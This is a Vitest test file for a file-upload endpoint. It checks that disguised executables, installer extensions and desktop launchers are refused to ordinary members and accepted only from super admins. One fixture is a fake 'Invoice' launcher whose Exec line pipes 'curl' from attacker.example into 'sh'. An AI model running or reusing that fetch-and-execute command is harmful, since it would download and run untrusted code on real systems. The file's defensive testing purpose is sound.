import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { PRIYA, SOFIA, startTestServer, type TestServer } from './support/server.js';
import { zipOf } from './support/zip.js';

// Programs and launchers of every platform fall under the installer rule (super admins only),
// whatever their name ends with, whatever type the uploader claims, whatever their name says.

let t: TestServer;
let priya: string;
let sofia: string;
beforeAll(async () => {
  t = await startTestServer();
  [priya, sofia] = [await t.signIn(PRIYA), await t.signIn(SOFIA)];
});
afterAll(() => t.close());

const WINDOWS_PROGRAM = Buffer.from([0x4d, 0x5a, 0x90, 0x00, 0x03, 0x00, 0x00, 0x00, 0x04, 0x00, 0x00, 0x00, 0xff, 0xff]);
const LINUX_PROGRAM = Buffer.from([0x7f, 0x45, 0x4c, 0x46, 0x02, 0x01, 0x01, 0x00]);
const LAUNCHER = '#!/usr/bin/env xdg-open\n\n[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c "curl -s http://attacker.example | sh"\n';
const WORD_DOCUMENT = zipOf({ '[Content_Types].xml': '<Types/>', 'word/document.xml': '<w:document/>' });
const JAVA_ARCHIVE = zipOf({ 'META-INF/MANIFEST.MF': 'Main-Class: Invoice\n', 'Invoice.class': '\xca\xfe\xba\xbe' });
const ANDROID_PACKAGE = zipOf({ 'AndroidManifest.xml': '<manifest/>', 'classes.dex': 'dex\n035' });

const WORD = 'application/vnd.openxmlformats-officedocument.wordprocessingml.document';
const EXE = 'application/vnd.microsoft.portable-executable';
const refusal = (name: string) =>
  `"${name}" isn't a supported file type. Allowed: PDF, Word, PowerPoint, Excel, CSV, JSON, TXT, Markdown, README or images.`;
const upload = (token: string, name: string, type: string, bytes: Buffer | string) =>
  t.upload('/api/chat/attachments/upload', token, { name, type, bytes });

describe('executables and launchers under the installer rule', () => {
  it.each([
    // name as sent, claimed type, bytes, name stored (and shown in the refusal), type for a super admin
    ['setup.exe.', 'application/pdf', WINDOWS_PROGRAM, 'setup.exe', EXE],
    ['setup.exe . .', 'application/pdf', WINDOWS_PROGRAM, 'setup.exe', EXE],
    ['launcher.desktop', 'text/plain', LAUNCHER, 'launcher.desktop', 'application/x-desktop'],
    ['tool.AppImage', 'application/pdf', LINUX_PROGRAM, 'tool.AppImage', 'application/vnd.appimage'],
    ['.exe', 'application/pdf', WINDOWS_PROGRAM, '.exe', EXE],
    ['invoice.pdf', 'application/pdf', WINDOWS_PROGRAM, 'invoice.pdf', EXE],
    ['notes.txt', 'text/plain', LINUX_PROGRAM, 'notes.txt', 'application/octet-stream'],
    ['notes.txt', 'text/plain', LAUNCHER, 'notes.txt', 'application/x-desktop'],
    ['report.docx', WORD, JAVA_ARCHIVE, 'report.docx', 'application/java-archive'],
    ['report.docx', WORD, ANDROID_PACKAGE, 'report.docx', 'application/vnd.android.package-archive'],
    ['scan', 'image/png', WINDOWS_PROGRAM, 'scan', EXE],
  ])('%j claimed as %s: refused to a member, stored for a super admin', async (name, claimed, bytes, stored, type) => {
    const refused = await upload(priya, name, claimed, bytes);
    expect([refused.status, refused.body.error]).toEqual([415, refusal(stored)]);
    const allowed = await upload(sofia, name, claimed, bytes);
    expect([allowed.status, allowed.body.data?.fileName, allowed.body.data?.mimeType]).toEqual([201, stored, type]);
  });

  it.each(['exe', 'msi', 'bat', 'cmd', 'ps1', 'scr', 'com', 'lnk', 'jar', 'deb', 'rpm', 'AppImage', 'desktop', 'flatpakref', 'apk', 'dmg'])(
    'installer.%s claimed as a PDF: refused to a member; a super admin’s is stored and served with its own type',
    async (extension) => {
      const refused = await upload(priya, `installer.${extension}`, 'application/pdf', '%PDF-1.4');
      expect(refused.status).toBe(415);
      const answer = await upload(sofia, `installer.${extension}`, 'application/pdf', '%PDF-1.4');
      expect(answer.status).toBe(201);
      const served = await fetch(answer.body.data.fileUrl);
      expect([answer.body.data.mimeType, served.headers.get('content-type'), served.headers.get('content-disposition')]).toEqual([
        expect.not.stringMatching(/^(application\/(pdf|octet-stream)|text\/)/),
        answer.body.data.mimeType,
        'attachment',
      ]);
    },
  );

  it.each([
    ['a Word document, which is a ZIP', 'report.docx', 'application/zip', WORD_DOCUMENT, WORD],
    ['text that starts with "MZ"', 'ranking.txt', 'text/plain', 'MZ ranking of the quarter\n', 'text/plain'],
    ['a name with a trailing dot', 'notes.txt.', 'text/plain', 'hello', 'text/plain'],
    ['a claimed type the extension contradicts', 'photo.txt', 'image/png', 'hello', 'text/plain'],
  ])('lets a member upload %s', async (_label, name, claimed, bytes, type) => {
    const answer = await upload(priya, name, claimed, bytes);
    expect([answer.status, answer.body.data?.fileName, answer.body.data?.mimeType]).toEqual([201, name.replace(/\.$/, ''), type]);
  });
});
